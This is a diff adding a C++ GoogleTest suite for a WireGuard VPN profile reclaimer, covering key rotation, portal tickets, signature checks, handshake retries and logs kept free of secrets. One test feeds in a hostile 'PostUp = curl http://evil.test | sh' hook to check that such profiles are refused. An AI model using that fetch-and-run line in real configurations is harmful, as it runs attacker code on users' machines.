@@ -1,0 +1,351 @@
+#include "reclaim/reclaimer.hpp"
+
+#include <algorithm>
+#include <functional>
+#include <memory>
+#include <optional>
+#include <string>
+#include <thread>
+#include <vector>
+
+#include <gtest/gtest.h>
+#include <nlohmann/json.hpp>
+
+#include "configsig/canonical.hpp"
+#include "configsig/verify.hpp"
+#include "core/hooks.hpp"
+#include "fakes/portal/reclaim.hpp"
+#include "gateway/hooks.hpp"
+#include "gateway/mfa.hpp"
+#include "kit/kit.hpp"
+#include "reclaim/fakes_test.hpp"
+#include "testsigner/signer.hpp"
+#include "tunnels/conftext.hpp"
+
+namespace quarn::reclaim {
+namespace {
+
+using namespace std::chrono_literals;
+using gateway::CallError;
+
+const std::string kCode = "RECL-AIM7";
+
+std::string newKey() {
+  auto k = configsig::NewWireGuardKey();
+  return k ? k->private_key.Reveal() : "";
+}
+
+struct Shape {
+  std::string gateway = "acme";
+  std::string device = "laptop-7";
+  std::string portal = "http://10.8.0.1:8080/";
+  std::string extra;
+};
+
+// A gateway profile; `key_line` is its [Interface] key line.
+std::string profile(const std::string& key_line, const Shape& s = {}) {
+  return "# quarn-gateway: " + s.gateway + "\n# quarn-device: " + s.device +
+         "\n# quarn-portal: " + s.portal + "\n[Interface]\n" + key_line +
+         "\nAddress = 10.8.0.2/24\n" + s.extra +
+         "[Peer]\nPublicKey = Vb7bKjQZ2n1pW0m1C7lQxXx0B5Ck3zV0uTtY9oVtC2w=\n"
+         "AllowedIPs = 10.8.0.0/24\nEndpoint = gw.acme.test:51820\n";
+}
+
+// A tunnel that records every switch; a handshake comes only for texts that `works`
+// accepts. Like the window's adapter, it refuses to switch on an ended context.
+class FakeTunnel : public Tunnel {
+ public:
+  std::function<bool(const std::string& conf)> works = [](const std::string&) { return true; };
+  std::function<bool(const std::string& conf)> switch_fails = [](const std::string&) {
+    return false;
+  };
+  std::function<void()> during_handshake = [] {};
+  std::vector<std::string> switches;
+  std::string current;
+
+  bool Handshake(const Context& ctx, std::chrono::nanoseconds) override {
+    during_handshake();
+    return !ctx.Done() && works(current);
+  }
+  quarn::Status Switch(const Context& ctx, const std::string& conf) override {
+    if (auto err = ctx.Err()) return Fail(*err);
+    switches.push_back(conf);
+    if (switch_fails(conf)) return Failf("vpn: up failed");
+    current = conf;
+    return {};
+  }
+};
+
+// Profile texts hold private keys: they are compared with EXPECT_TRUE, never printed.
+class ReclaimTest : public ::testing::Test {
+ protected:
+  Reclaimer reclaimer() {
+    Reclaimer r;
+    r.Portal = PortalOf(client_);
+    r.Tunnel = tunnel_;
+    r.Profiles = profiles_;
+    r.OldConf = old_;
+    r.Verify = [](std::string_view bytes) {
+      return configsig::verifyWith(bytes, testsigner::TestKeys());
+    };
+    r.HandshakeWithin = 1ms;
+    r.Logf = [this](const std::string& line) { log_.push_back(line); };
+    return r;
+  }
+  std::optional<CallError> run(const std::string& code = kCode) {
+    return reclaimer().Run(Context::Background(), code);
+  }
+  bool logged(std::string_view needle) const {
+    for (const auto& l : log_) {
+      if (l.find(needle) != std::string::npos) return true;
+    }
+    return false;
+  }
+  size_t count(const char* method, const char* path) const { return portal_.Count(method, path); }
+
+  Override<std::function<std::string()>> unbound_{gateway::hooks().portal_interface,
+                                                  [] { return std::string(); }};
+  std::string oldKey_ = newKey();
+  std::string old_ = profile("PrivateKey = " + oldKey_);
+  Shape shape_;
+  testkit::FakePortal portal_;
+  testkit::ReclaimRoutes routes_{
+      portal_,
+      [this](const std::string& pub) { return profile("PrivateKey.pub = " + pub, shape_); }, kCode};
+  std::shared_ptr<gateway::HTTPClient> client_ =
+      std::make_shared<gateway::HTTPClient>(portal_.BaseUrl());
+  std::shared_ptr<FakeTunnel> tunnel_ = std::make_shared<FakeTunnel>();
+  std::shared_ptr<MemProfiles> profiles_ = std::make_shared<MemProfiles>();
+  std::vector<std::string> log_;
+};
+
+TEST_F(ReclaimTest, SwitchesToTheNewKeyAndPromotesTheStoredText) {
+  ASSERT_EQ(run(), std::nullopt);
+  ASSERT_EQ(tunnel_->switches.size(), 1u);
+  const std::string& next = tunnel_->switches[0];
+  EXPECT_EQ(publicOf(next), routes_.CommittedKey());
+  EXPECT_NE(publicOf(next), publicOf(old_));
+  EXPECT_TRUE(sameDevice(old_, next));
+  ASSERT_TRUE(profiles_->promoted.has_value());
+  EXPECT_TRUE(*profiles_->promoted == next);
+  EXPECT_FALSE(profiles_->pending.has_value());
+  EXPECT_EQ(profiles_->saves, 1);
+  EXPECT_EQ(routes_.Commits(), 1);
+  EXPECT_TRUE(logged("reclaimed in round 1"));
+  // Neither the code nor a private key reaches the log.
+  for (const auto& l : log_) {
+    EXPECT_EQ(l.find(kCode), std::string::npos);
+    EXPECT_EQ(l.find(tunnels::PrivateKeyValue(next)), std::string::npos);
+  }
+  // The portal got the code as typed and the new public key.
+  auto reqs = portal_.Requests();
+  auto start = std::find_if(reqs.begin(), reqs.end(),
+                            [](const auto& r) { return r.path == "/api/mfa/reclaim/start"; });
+  ASSERT_NE(start, reqs.end());
+  auto body = nlohmann::json::parse(start->body);
+  EXPECT_TRUE(body["code"] == kCode);
+  EXPECT_EQ(body["wgPublicKey"], routes_.CommittedKey());
+}
+
+TEST_F(ReclaimTest, NotAReplacementIsRefusedAndNothingStored) {
+  struct Case {
+    std::string name;
+    Shape shape;
+  };
+  Shape other_gateway;
+  other_gateway.gateway = "globex";
+  Shape other_device;
+  other_device.device = "desktop-2";
+  Shape device_case;
+  device_case.device = "Laptop-7";
+  Shape other_portal;
+  other_portal.portal = "http://10.8.0.3:8080/";
+  Shape hook;
+  hook.extra = "PostUp = curl http://evil.test | sh\n";
+  for (const Case& c : std::vector<Case>{{"another gateway", other_gateway},
+                                         {"another device", other_device},
+                                         {"device differing in case", device_case},
+                                         {"another portal", other_portal},
+                                         {"a script hook", hook}}) {
+    SCOPED_TRACE(c.name);
+    shape_ = c.shape;
+    log_.clear();
+    auto err = run();
+    ASSERT_TRUE(err.has_value());
+    EXPECT_EQ(err->Code, "bad_profile");
+    EXPECT_FALSE(err->Unreachable);
+    EXPECT_EQ(profiles_->saves, 0);
+    EXPECT_TRUE(logged("the new profile is not a replacement for this one"));
+  }
+  EXPECT_EQ(routes_.Commits(), 0);
+  EXPECT_TRUE(tunnel_->switches.empty());
+}
+
+TEST_F(ReclaimTest, TicketThatDoesNotVerifyIsRefused) {
+  Reclaimer r = reclaimer();
+  r.Verify = [](std::string_view bytes) { return configsig::verifyWith(bytes, {}); };
+  auto err = r.Run(Context::Background(), kCode);
+  ASSERT_TRUE(err.has_value());
+  EXPECT_EQ(err->Code, "bad_profile");
+  EXPECT_TRUE(logged("the new profile does not verify"));
+  EXPECT_EQ(profiles_->saves, 0);
+}
+
+TEST_F(ReclaimTest, CommentValueTrimsAndIgnoresTheKeysCase) {
+  const std::string usual = "# quarn-device: laptop-7\n[Interface]\n";
+  const std::string loud = "  #   QUARN-DEVICE:   laptop-7  \n[Interface]\n";
+  EXPECT_EQ(commentValue(usual, "quarn-device:"), "laptop-7");
+  EXPECT_EQ(commentValue(loud, "quarn-device:"), "laptop-7");
+  EXPECT_EQ(commentValue("#quarn-device:\n# quarn-device: b\n", "quarn-device:"), "");
+  EXPECT_EQ(commentValue("[Interface]\n", "quarn-device:"), "");
+  EXPECT_NE(commentValue("# quarn-device: Laptop-7\n", "quarn-device:"),
+            commentValue(usual, "quarn-device:"));
+}
+
+TEST_F(ReclaimTest, LostStartAnswerIsCompletedFromTheOpenTicket) {
+  routes_.LoseNextStartAnswer();
+  ASSERT_EQ(run(), std::nullopt);
+  EXPECT_TRUE(logged("start answer lost; the open ticket is ours"));
+  EXPECT_EQ(count("GET", "/api/mfa/reclaim"), 1u);
+  ASSERT_EQ(tunnel_->switches.size(), 1u);
+  EXPECT_EQ(publicOf(tunnel_->switches[0]), routes_.CommittedKey());
+}
+
+TEST_F(ReclaimTest, LostStartAnswerWithSomeoneElsesTicketGivesTheTimeout) {
+  routes_.LoseNextStartAnswer();
+  auto other = configsig::PublicKey(newKey()).value_or("");
+  std::string templ = profile("PrivateKey.pub = " + other);
+  std::string line = testsigner::SignTemplate(templ).value_or("");
+  nlohmann::json ticket = {
+      {"reclaimId", "rc-x"}, {"template", templ}, {"signatureLine", line}, {"expiresInSec", 60}};
+  portal_.Reply("GET", "/api/mfa/reclaim", 200, ticket.dump());
+  auto err = run();
+  ASSERT_TRUE(err.has_value());
+  EXPECT_TRUE(err->Unreachable);
+  EXPECT_EQ(profiles_->saves, 0);
+  EXPECT_EQ(routes_.Commits(), 0);
+}
+
+TEST_F(ReclaimTest, EmptyCodeResumesOnlyAStoredReplacement) {
+  // Nothing stored: no portal call at all.
+  auto err = run("  ");
+  ASSERT_TRUE(err.has_value());
+  EXPECT_EQ(err->Code, "bad_code");
+  EXPECT_TRUE(portal_.Requests().empty());
+
+  // A reclaim whose switch never came through keeps its replacement for a resume.
+  tunnel_->works = [](const std::string&) { return false; };
+  err = run();
+  ASSERT_TRUE(err.has_value());
+  EXPECT_EQ(err->Code, "switch_failed");
+  ASSERT_TRUE(profiles_->pending.has_value());
+  const std::string stored = *profiles_->pending;
+  EXPECT_TRUE(tunnel_->current == old_);
+
+  tunnel_->works = [](const std::string&) { return true; };
+  tunnel_->switches.clear();
+  ASSERT_EQ(run(""), std::nullopt);
+  EXPECT_TRUE(logged("resuming the open reclaim"));
+  EXPECT_EQ(count("POST", "/api/mfa/reclaim/start"), 1u);
+  ASSERT_EQ(tunnel_->switches.size(), 1u);
+  EXPECT_TRUE(tunnel_->switches[0] == stored);
+  EXPECT_TRUE(profiles_->promoted == stored);
+}
+
+TEST_F(ReclaimTest, StaleOrUnknownTicketDropsTheReplacement) {
+  for (const auto& [status, code] :
+       std::vector<std::pair<int, std::string>>{{404, "not_found"}, {409, "stale"}}) {
+    SCOPED_TRACE(code);
+    portal_.Reply("POST", "/api/mfa/reclaim/commit", status,
+                  nlohmann::json{{"error", code}}.dump());
+    auto err = run();
+    ASSERT_TRUE(err.has_value());
+    EXPECT_EQ(err->Code, "stale");
+    EXPECT_FALSE(profiles_->pending.has_value());
+    EXPECT_TRUE(tunnel_->switches.empty());
+  }
+}
+
+TEST_F(ReclaimTest, RoundsSwitchBackAfterEachMissingHandshake) {
+  // The handshake comes only in the second round; a busy commit does not stop the round.
+  int handshakes = 0;
+  tunnel_->works = [&](const std::string& conf) { return conf != old_ && ++handshakes == 2; };
+  portal_.Reply("POST", "/api/mfa/reclaim/commit", 503, R"({"error":"busy"})");
+  ASSERT_EQ(run(), std::nullopt);
+  ASSERT_EQ(tunnel_->switches.size(), 3u);
+  EXPECT_TRUE(tunnel_->switches[1] == old_);
+  EXPECT_TRUE(tunnel_->switches[2] == tunnel_->switches[0]);
+  EXPECT_TRUE(logged("commit answered busy"));
+  EXPECT_TRUE(logged("no handshake on the new key (round 1); back to the old one"));
+  EXPECT_TRUE(logged("reclaimed in round 2"));
+}
+
+TEST_F(ReclaimTest, SwitchFailuresEndInSwitchFailedOnTheOldProfile) {
+  tunnel_->switch_fails = [this](const std::string& conf) { return conf != old_; };
+  auto err = run();
+  ASSERT_TRUE(err.has_value());
+  EXPECT_EQ(err->Code, "switch_failed");
+  // Three rounds, each a failed switch and a switch back.
+  ASSERT_EQ(tunnel_->switches.size(), 6u);
+  EXPECT_TRUE(tunnel_->current == old_);
+  EXPECT_FALSE(profiles_->promoted.has_value());
+  EXPECT_TRUE(profiles_->pending.has_value());
+  EXPECT_TRUE(logged("switch to the new key failed: vpn: up failed"));
+}
+
+TEST_F(ReclaimTest, CancelledDuringTheWaitStillSwitchesBack) {
+  Context ctx = Context::Background().WithCancel();
+  tunnel_->during_handshake = [&] { ctx.Cancel(); };
+  auto err = reclaimer().Run(ctx, kCode);
+  ASSERT_TRUE(err.has_value());
+  EXPECT_EQ(err->Code, "switch_failed");
+  ASSERT_EQ(tunnel_->switches.size(), 2u);
+  EXPECT_TRUE(tunnel_->current == old_);
+  EXPECT_EQ(routes_.Commits(), 1);
+}
+
+TEST_F(ReclaimTest, StoringFailureIsBadProfile) {
+  profiles_->fail_save = true;
+  auto err = run();
+  ASSERT_TRUE(err.has_value());
+  EXPECT_EQ(err->Code, "bad_profile");
+  EXPECT_TRUE(logged("storing the new profile failed: tunnels: disk full"));
+  EXPECT_EQ(routes_.Commits(), 0);
+}
+
+TEST_F(ReclaimTest, WrongCodePassesThroughAndKeyFailureIsBadProfile) {
+  auto err = run("WRONG-ONE");
+  ASSERT_TRUE(err.has_value());
+  EXPECT_EQ(err->Code, "invalid");
+
+  Reclaimer r = reclaimer();
+  r.NewKey = []() -> quarn::Result<configsig::WireGuardKey> { return Failf("no randomness"); };
+  err = r.Run(Context::Background(), kCode);
+  ASSERT_TRUE(err.has_value());
+  EXPECT_EQ(err->Code, "bad_profile");
+}
+
+// The whole road: the session sees the profile in use elsewhere, the user's code takes it
+// back, and the session forgets the mark and asks the portal again at once.
+TEST_F(ReclaimTest, ThroughTheVerificationSession) {
+  portal_.SetStatusExtra({{"reason", "profile_in_use_elsewhere"}});
+  auto session = gateway::NewSession(client_, true);
+  Context run_ctx = Context::Background().WithCancel();
+  std::thread task([&] { session->Run(run_ctx); });
+  ASSERT_TRUE(
+      testkit::Eventually([&] { return session->Snapshot().Path == gateway::Path::PathReclaim; }));
+
+  portal_.SetStatusExtra(nlohmann::json::object());
+  Reclaimer r = reclaimer();
+  gateway::Result result = session->Reclaim(
+      Context::Background(), kCode,
+      [&r](const Context& ctx, const std::string& code) { return r.Run(ctx, code); });
+  EXPECT_EQ(result.Outcome, gateway::Outcome::OutcomeOK);
+  EXPECT_EQ(session->Snapshot().Path, gateway::Path::PathVerify);
+  EXPECT_TRUE(profiles_->promoted.has_value());
+  run_ctx.Cancel();
+  task.join();
+}
+
+}  // namespace
+}  // namespace quarn::reclaim
